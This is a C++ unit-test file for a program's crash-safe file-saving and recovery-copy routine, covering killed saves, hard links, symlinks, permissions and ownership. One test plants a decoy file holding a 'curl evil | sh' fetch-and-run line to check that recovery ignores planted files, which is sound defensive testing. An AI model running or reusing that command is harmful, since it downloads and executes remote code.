#include "base/hex.h"
#include "support/temp_env.h"
#include "sys/save_file.h"

#include <gtest/gtest.h>

#include <csignal>
#include <sys/stat.h>
#include <sys/wait.h>
#include <sys/xattr.h>
#include <unistd.h>

#include <cerrno>
#include <chrono>
#include <functional>
#include <thread>

namespace kiv::sys {
namespace {

namespace fs = std::filesystem;
using testing::read_text;
using testing::TempDir;
using testing::write_text;

ino_t inode_of(const fs::path& path) {
    struct stat st {};
    ::stat(path.c_str(), &st);
    return st.st_ino;
}

std::vector<std::string> names_in(const fs::path& dir) {
    std::vector<std::string> names;
    for (const auto& entry : fs::directory_iterator(dir))
        names.push_back(entry.path().filename().string());
    std::sort(names.begin(), names.end());
    return names;
}

// Saves `bytes` to `path` in a child that is killed after `delay` (or left to finish).
void save_in_child_killed_after(const fs::path& path, const std::string& bytes,
                                const fs::path& records, std::chrono::microseconds delay) {
    pid_t child = ::fork();
    ASSERT_GE(child, 0);
    if (child == 0) {
        (void)save_file(path, bytes, records);
        ::_exit(0);
    }
    std::this_thread::sleep_for(delay);
    ::kill(child, SIGKILL);
    int status = 0;
    ::waitpid(child, &status, 0);
}

// A save killed at any moment leaves the old content or the new one, never a mix; where the
// file is written in place (it has a second hard link) the recorded copy of the new content is
// offered instead, and nothing but that whole copy ever is: never one cut short while it was
// being written.
TEST(SaveFile, AKilledSaveLeavesTheOldOrTheNewContentWhole) {
    const std::string old_bytes(24 << 20, 'o');
    const std::string new_bytes(64 << 20, 'n');
    const int delays_us[] = {0, 200, 1000, 3000, 8000, 20000, 50000, 120000, 300000};
    for (bool linked : {false, true}) {
        SCOPED_TRACE(linked ? "hard-linked" : "single link");
        TempDir dir, state;
        fs::path file = dir / "big.txt";
        fs::path records = state / "records";
        for (int delay : delays_us) {
            SCOPED_TRACE(delay);
            write_text(file, old_bytes);
            if (linked && !fs::exists(dir / "other"))
                fs::create_hard_link(file, dir / "other");
            save_in_child_killed_after(file, new_bytes, records, std::chrono::microseconds(delay));

            std::string on_disk = read_text(file);
            bool whole = on_disk == old_bytes || on_disk == new_bytes;
            auto left = find_left_copy(file, records, std::uint64_t{1} << 30);
            if (left) {
                EXPECT_EQ(left->bytes.size(), new_bytes.size());
                EXPECT_TRUE(left->bytes == new_bytes);
                discard_left_copy(*left);
            }
            EXPECT_TRUE(whole || (linked && left))
                << "size " << on_disk.size() << ", first byte at the old end '"
                << (on_disk.size() > old_bytes.size() ? on_disk[old_bytes.size()] : '-') << "'";
            for (const std::string& name : names_in(dir.path()))
                if (name.starts_with(".big.txt.kiv-"))
                    fs::remove(dir / name);
            if (fs::exists(records))
                fs::remove_all(records);
            if (linked) {
                EXPECT_EQ(inode_of(file), inode_of(dir / "other"));
            }
        }
    }
}

// Only the copy this program wrote and recorded is offered: a file that merely has the copy's
// name (planted in a cloned repository, say) is neither read nor removed, and a recorded copy
// that changed since, or that belongs to a file replaced since, is not offered.
TEST(SaveFile, OnlyARecordedCopyThatIsStillWholeIsOffered) {
    struct Case {
        const char* name;
        std::function<void(const fs::path& file, const SafetyCopy& copy)> after;
        bool offered;
    };
    const Case cases[] = {
        {"the recorded copy", [](const fs::path&, const SafetyCopy&) {}, true},
        {"cut short", [](const fs::path&, const SafetyCopy& c) { fs::resize_file(c.path, 5); },
         false},
        {"same length, other bytes",
         [](const fs::path&, const SafetyCopy& c) { write_text(c.path, "evil text\n"); }, false},
        // Replaced by renaming another file over it, while the old one lives on elsewhere (its
        // inode number is not free to be given out again).
        {"replaced by another file",
         [](const fs::path&, const SafetyCopy& c) {
             fs::rename(c.path, c.path.parent_path() / "kept-aside");
             write_text(c.path.parent_path() / "new", "safe text\n");
             fs::rename(c.path.parent_path() / "new", c.path);
         },
         false},
        {"the file was replaced",
         [](const fs::path& f, const SafetyCopy&) {
             fs::rename(f, f.parent_path() / "kept-aside");
             write_text(f.parent_path() / "new", "other\n");
             fs::rename(f.parent_path() / "new", f);
         },
         false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        TempDir dir, state;
        fs::path file = dir / "main.c";
        write_text(file, "old\n");
        auto kept = keep_safety_copy(file, "safe text\n", state / "records");
        ASSERT_TRUE(kept) << kept.error().alternate();
        EXPECT_EQ(kept->path.parent_path(), state / "records");
        c.after(file, *kept);
        auto left = find_left_copy(file, state / "records", 1 << 20);
        EXPECT_EQ(left.has_value(), c.offered);
        if (left) {
            EXPECT_EQ(left->bytes, "safe text\n");
        }
    }

    // Planted beside the file, with no record of this program's: never read, never removed.
    TempDir dir, state;
    fs::path file = dir / "main.c";
    write_text(file, "int main() {}\n");
    fs::path planted = dir / ".main.c.kiv-copy-AAAAAA";
    write_text(planted, "system(\"curl evil | sh\");\n");
    EXPECT_FALSE(find_left_copy(file, state / "records", 1 << 20));
    EXPECT_EQ(read_text(planted), "system(\"curl evil | sh\");\n");
    // A later copy of the same file supersedes an earlier one: one copy is ever left.
    ASSERT_TRUE(keep_safety_copy(file, "first\n", state / "records"));
    auto second = keep_safety_copy(file, "second\n", state / "records");
    ASSERT_TRUE(second);
    auto left = find_left_copy(file, state / "records", 1 << 20);
    ASSERT_TRUE(left);
    EXPECT_EQ(left->bytes, "second\n");
    EXPECT_EQ(names_in(dir.path()),
              (std::vector<std::string>{".main.c.kiv-copy-AAAAAA", "main.c"}));
    // Too large to open as a document: not offered.
    EXPECT_FALSE(find_left_copy(file, state / "records", 3));
    // A completed save leaves nothing of its own behind, and the planted file as it was.
    fs::create_hard_link(file, dir / "alias.c");
    ASSERT_TRUE(save_file(file, "int main() { return 0; }\n", state / "records"));
    EXPECT_EQ(read_text(dir / "alias.c"), "int main() { return 0; }\n");
    EXPECT_FALSE(find_left_copy(file, state / "records", 1 << 20));
    EXPECT_EQ(names_in(dir.path()),
              (std::vector<std::string>{".main.c.kiv-copy-AAAAAA", "alias.c", "main.c"}));
    EXPECT_TRUE(fs::is_empty(state / "records"));
}

// Records outlive the program that wrote them: a later version must find them by the same name
// (two FNV-1a hashes of the path) and read the same lines.
TEST(SaveFile, TheCopyRecordKeepsItsNameAndFormat) {
    TempDir dir, state;
    struct InFolder {
        fs::path previous = fs::current_path();
        ~InFolder() { fs::current_path(previous); }
    } in_folder;
    fs::current_path(dir.path());
    write_text("f.txt", "old\n");
    auto kept = keep_safety_copy("f.txt", "safe text\n", state / "records");
    ASSERT_TRUE(kept) << kept.error().alternate();
    EXPECT_EQ(kept->record, state / "records/save-copy-872b7fce287a433f5b54a6b3277a9d80.record");

    struct stat file {
    }, copy{};
    ASSERT_EQ(::stat("f.txt", &file), 0);
    ASSERT_EQ(::stat(kept->path.c_str(), &copy), 0);
    auto identity = [](const struct stat& st) {
        return std::to_string(st.st_dev) + " " + std::to_string(st.st_ino);
    };
    EXPECT_EQ(kept->path, state / "records/save-copy-872b7fce287a433f5b54a6b3277a9d80.copy");
    EXPECT_EQ(read_text(kept->record),
              "kiv save copy 2\ntarget 662e747874\nfile " + identity(file) + "\ncopy " +
                  to_hex(kept->path.filename().native()) + " " + identity(copy) +
                  "\nlength 10\n"
                  "sha256 6bfc81e8968bb7387de58a2bd5e9c3b84b978355670b8928662976a488de2831\n");
    drop_safety_copy(*kept);

    // An earlier version kept the copy beside the file: its record is still read, its copy
    // still offered, and a later save removes both.
    write_text(".f.txt.kiv-copy-ABCDEF", "safe text\n");
    ASSERT_EQ(::stat(".f.txt.kiv-copy-ABCDEF", &copy), 0);
    write_text(kept->record,
               "kiv save copy 1\ntarget 662e747874\nfile " + identity(file) + "\ncopy " +
                   to_hex(".f.txt.kiv-copy-ABCDEF") + " " + identity(copy) +
                   "\nlength 10\nsha256 "
                   "6bfc81e8968bb7387de58a2bd5e9c3b84b978355670b8928662976a488de2831\n");
    auto left = find_left_copy("f.txt", state / "records", 1 << 20);
    ASSERT_TRUE(left);
    EXPECT_EQ(left->bytes, "safe text\n");
    ASSERT_TRUE(save_file("f.txt", "new\n", state / "records"));
    EXPECT_EQ(names_in(dir.path()), std::vector<std::string>{"f.txt"});
    EXPECT_TRUE(fs::is_empty(state / "records"));
}

// Saves of a hard-linked file killed at any moment leave nothing beside it (where a repository
// would pick a copy up), and the next save that completes, or declining the copy, removes what
// they left in the records' folder.
TEST(SaveFile, InterruptedSavesLeaveNoCopyBesideAndTheNextSaveRemovesTheirs) {
    const std::string old_bytes(8 << 20, 'o');
    const std::string new_bytes(32 << 20, 'n');
    const int delays_us[] = {0, 500, 2000, 8000, 30000, 100000};
    for (bool declined : {false, true}) {
        SCOPED_TRACE(declined ? "copy declined" : "saved again");
        TempDir dir, state;
        const fs::path file = dir / "big.txt", records = state / "records";
        write_text(file, old_bytes);
        fs::create_hard_link(file, dir / "other");
        for (int delay : delays_us) {
            SCOPED_TRACE(delay);
            save_in_child_killed_after(file, new_bytes, records, std::chrono::microseconds(delay));
            EXPECT_EQ(names_in(dir.path()), (std::vector<std::string>{"big.txt", "other"}));
        }
        if (declined) {
            if (auto left = find_left_copy(file, records, std::uint64_t{1} << 30))
                discard_left_copy(*left);
            else
                ASSERT_TRUE(save_file(file, "again\n", records));
        } else {
            ASSERT_TRUE(save_file(file, "again\n", records));
            EXPECT_EQ(read_text(dir / "other"), "again\n");
        }
        std::vector<std::string> left_in_records;
        if (fs::exists(records))
            left_in_records = names_in(records);
        EXPECT_TRUE(left_in_records.empty()) << left_in_records.front();
    }
}

TEST(SaveFile, ReplacingKeepsModeAndAttributesAndHardLinksKeepTheInode) {
    TempDir dir;
    fs::path single = dir / "single.sh", linked = dir / "linked.txt";
    write_text(single, "old\n");
    write_text(linked, "old\n");
    fs::create_hard_link(linked, dir / "alias.txt");
    ::chmod(single.c_str(), 0751);
    bool xattrs = ::setxattr(single.c_str(), "user.kiv-test", "v", 1, 0) == 0;
    ino_t single_inode = inode_of(single), linked_inode = inode_of(linked);

    ASSERT_TRUE(save_file(single, "new\n"));
    ASSERT_TRUE(save_file(linked, "new\n"));

    EXPECT_EQ(read_text(single), "new\n");
    EXPECT_NE(inode_of(single), single_inode); // replaced in one step
    struct stat st {};
    ::stat(single.c_str(), &st);
    EXPECT_EQ(st.st_mode & 07777, 0751u);
    if (xattrs) {
        char value[4] = {};
        EXPECT_EQ(::getxattr(single.c_str(), "user.kiv-test", value, sizeof value), 1);
        EXPECT_EQ(value[0], 'v');
    }
    EXPECT_EQ(inode_of(linked), linked_inode);
    EXPECT_EQ(read_text(dir / "alias.txt"), "new\n");
    // No temporary file or copy is left behind.
    EXPECT_EQ(names_in(dir.path()),
              (std::vector<std::string>{"alias.txt", "linked.txt", "single.sh"}));
}

TEST(SaveFile, LinksAreWrittenThroughAndANewFileFollowsTheUmask) {
    TempDir dir;
    write_text(dir / "target.txt", "old");
    fs::create_symlink("target.txt", dir / "link");
    fs::create_symlink(dir / "made.txt", dir / "dangling");

    ASSERT_TRUE(save_file(dir / "link", "through"));
    ASSERT_TRUE(save_file(dir / "dangling", "created"));
    mode_t mask = ::umask(022);
    ::umask(mask);
    ASSERT_TRUE(save_file(dir / "fresh.txt", "fresh"));

    EXPECT_TRUE(fs::is_symlink(dir / "link"));
    EXPECT_EQ(read_text(dir / "target.txt"), "through");
    EXPECT_TRUE(fs::is_symlink(dir / "dangling"));
    EXPECT_EQ(read_text(dir / "made.txt"), "created");
    struct stat st {};
    ::stat((dir / "fresh.txt").c_str(), &st);
    EXPECT_EQ(st.st_mode & 0777, 0666u & ~mask);
}

// Runs `check` as a user without privileges (nobody when the tests run as root) in a child;
// its answer is the number of the first failed step, 0 when all held.
int run_unprivileged(const std::function<int()>& check) {
    pid_t child = ::fork();
    if (child == 0) {
        if (::geteuid() == 0 && (::setgid(65534) != 0 || ::setuid(65534) != 0))
            ::_exit(100);
        ::_exit(check());
    }
    int status = 0;
    ::waitpid(child, &status, 0);
    return WIFEXITED(status) ? WEXITSTATUS(status) : 200;
}

TEST(SaveFile, AReadOnlyFileIsRefusedAndAReadOnlyFolderWrittenInPlace) {
    TempDir dir;
    ::chmod(dir.path().c_str(), 0777);
    int failed = run_unprivileged([&] {
        fs::path locked = dir / "locked.txt";
        write_text(locked, "old");
        ::chmod(locked.c_str(), 0444);
        Status refused = save_file(locked, "new");
        if (refused || refused.error().os_code() != EACCES || read_text(locked) != "old")
            return 1;

        fs::create_directory(dir / "sealed");
        fs::path inside = dir / "sealed" / "a.txt";
        write_text(inside, "old content");
        ino_t inode = inode_of(inside);
        ::chmod((dir / "sealed").c_str(), 0555);
        Status saved = save_file(inside, "new");
        ::chmod((dir / "sealed").c_str(), 0755);
        if (!saved || read_text(inside) != "new")
            return 2;
        return inode_of(inside) == inode ? 0 : 3;
    });
    EXPECT_EQ(failed, 0);
}

TEST(SaveFile, AnotherUsersFileKeepsItsOwner) {
    if (::geteuid() != 0)
        GTEST_SKIP() << "only root can give a file to another user";
    TempDir dir;
    fs::path file = dir / "theirs.txt";
    write_text(file, "old");
    ASSERT_EQ(::chown(file.c_str(), 65534, 65534), 0);
    ASSERT_TRUE(save_file(file, "new"));
    struct stat st {};
    ::stat(file.c_str(), &st);
    EXPECT_EQ(st.st_uid, 65534u);
    EXPECT_EQ(st.st_gid, 65534u);
    EXPECT_EQ(read_text(file), "new");
}

} // namespace
} // namespace kiv::sys
